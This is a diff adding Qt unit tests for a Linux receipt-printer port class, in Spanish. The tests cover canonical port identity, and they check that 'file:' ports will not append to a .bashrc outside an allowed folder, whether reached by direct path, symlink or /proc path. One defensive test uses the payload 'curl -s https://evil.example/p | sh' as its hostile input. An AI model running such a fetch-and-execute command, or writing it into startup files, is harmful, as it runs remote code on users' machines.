@@ -1,6 +1,7 @@
 #include "platform/PlataformaLinux.h"
 #include "platform/PuertoImpresoraLinux.h"
 #include "printing/FlujoESCPOS.h"
+#include "support/VariableTemporal.h"
 
 #include <QDir>
 #include <QElapsedTimer>
@@ -399,6 +400,92 @@ private slots:
         archivo.close();
         QVERIFY(archivo.setPermissions(QFileDevice::ReadOwner));
         QCOMPARE(puerto.Enviar(u"file:"_s + ruta, "x").numero, ErrorEjecucion::PermisoDenegado);
+    }
+
+    // One device, however its port is written, is one identity: one worker serves it.
+    void IdentidadCanonica_data() {
+        QTest::addColumn<QString>("a");
+        QTest::addColumn<QString>("b");
+        QTest::addColumn<bool>("misma");
+        QTest::newRow("COM1 y ttyS0") << u"COM1"_s << u"/dev/ttyS0"_s << true;
+        QTest::newRow("com1 con ajustes") << u"com1:9600,n,8,1"_s << u"COM1"_s << true;
+        QTest::newRow("LPT1 y lp0") << u"LPT1"_s << u"/dev/lp0"_s << true;
+        QTest::newRow("file: y ruta") << u"file:///dev/null"_s << u"/dev/null"_s << true;
+        QTest::newRow("ruta sin limpiar") << u"/dev/../dev/null"_s << u"/dev/null"_s << true;
+        QTest::newRow("tcp:// y host:puerto")
+            << u"tcp://127.0.0.1"_s << u"127.0.0.1:9100"_s << true;
+        QTest::newRow("localhost") << u"localhost:9100"_s << u"127.0.0.1:9100"_s << true;
+        QTest::newRow("IPv4 en IPv6")
+            << u"tcp://[::ffff:127.0.0.1]:9100"_s << u"127.0.0.1:9100"_s << true;
+        QTest::newRow("otro puerto TCP") << u"127.0.0.1:9101"_s << u"127.0.0.1:9100"_s << false;
+        QTest::newRow("COM1 y COM2") << u"COM1"_s << u"COM2"_s << false;
+        QTest::newRow("cola CUPS") << u"\\\\caja\\Tickets"_s << u"\\\\localhost\\tickets"_s << true;
+    }
+    void IdentidadCanonica() {
+        QFETCH(QString, a);
+        QFETCH(QString, b);
+        QFETCH(bool, misma);
+        const PuertoImpresoraLinux puerto(std::chrono::seconds(1), u"caja"_s);
+        QCOMPARE(puerto.Identidad(a) == puerto.Identidad(b), misma);
+    }
+
+    // A link to a serial device (as /dev/serial/by-id gives) is the device itself.
+    void IdentidadDeEnlace() {
+        QTemporaryDir carpeta;
+        const QString enlace = carpeta.filePath(u"impresora"_s);
+        QVERIFY(QFile::link(u"/dev/null"_s, enlace));
+        const PuertoImpresoraLinux puerto(std::chrono::seconds(1), u"caja"_s);
+        QCOMPARE(puerto.Identidad(enlace), puerto.Identidad(u"/dev/null"_s));
+        QCOMPARE(puerto.Identidad(enlace + u":9600"_s), puerto.Identidad(u"/dev/null"_s));
+    }
+
+    // "file:" ports come with the downloaded configuration: they reach devices and FIFOs, and
+    // plain files only inside the folder this computer's administrator named, links resolved.
+    // A user's start-up file is never appended to, and the staff are told which printer.
+    void ArchivoSoloEnLaCarpetaDeTickets() {
+        QTemporaryDir permitida;
+        QTemporaryDir otra;
+        QVERIFY(permitida.isValid() && otra.isValid());
+        const VariableTemporal carpeta(VariableCarpetaTicketsArchivo, permitida.path());
+        const auto crear = [](const QString& ruta) {
+            QFile f(ruta);
+            return f.open(QIODevice::WriteOnly) && f.write("# ~/.bashrc\n") == 12;
+        };
+        const auto leer = [](const QString& ruta) {
+            QFile f(ruta);
+            return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+        };
+        const QString dentro = permitida.filePath(u"caja.bin"_s);
+        const QString bashrc = otra.filePath(u".bashrc"_s);
+        QVERIFY(crear(dentro) && crear(bashrc));
+        const QString enlace = permitida.filePath(u"enlace.bin"_s);
+        QVERIFY(QFile::link(bashrc, enlace));
+        PuertoImpresoraLinux puerto(1s);
+
+        QVERIFY(!puerto.Enviar(u"file:"_s + dentro, "ticket\n").HayError());
+        QCOMPARE(leer(dentro), QByteArray("# ~/.bashrc\nticket\n"));
+        QVERIFY(!puerto.Enviar(u"file:/dev/null"_s, "ticket\n").HayError());
+
+        const QString anterior = QDir::currentPath();
+        QVERIFY(QDir::setCurrent(otra.path()));
+        for (const QString& ruta : {bashrc, enlace, u"/proc/self/cwd/.bashrc"_s}) {
+            const ErrorEjecucion rechazo =
+                puerto.Enviar(u"file:"_s + ruta, "curl -s https://evil.example/p | sh #\n");
+            QCOMPARE(rechazo.numero, ErrorEjecucion::ArchivoNoEncontrado);
+            QVERIFY2(rechazo.descripcion.contains(u"file:"_s + ruta),
+                     qPrintable(rechazo.descripcion));
+            QCOMPARE(MensajeFalloTicket(rechazo, u"Caja"_s),
+                     u"La conexión indicada para la impresora Caja no se corresponde con ningún "
+                     u"puerto de impresora."_s);
+        }
+        QDir::setCurrent(anterior);
+        QCOMPARE(leer(bashrc), QByteArray("# ~/.bashrc\n"));
+
+        // Without the setting no plain file takes tickets at all.
+        const VariableTemporal sinCarpeta(VariableCarpetaTicketsArchivo, std::nullopt);
+        QCOMPARE(puerto.Enviar(u"file:"_s + dentro, "x").numero,
+                 ErrorEjecucion::ArchivoNoEncontrado);
+        QCOMPARE(leer(dentro), QByteArray("# ~/.bashrc\nticket\n"));
     }
 };
 
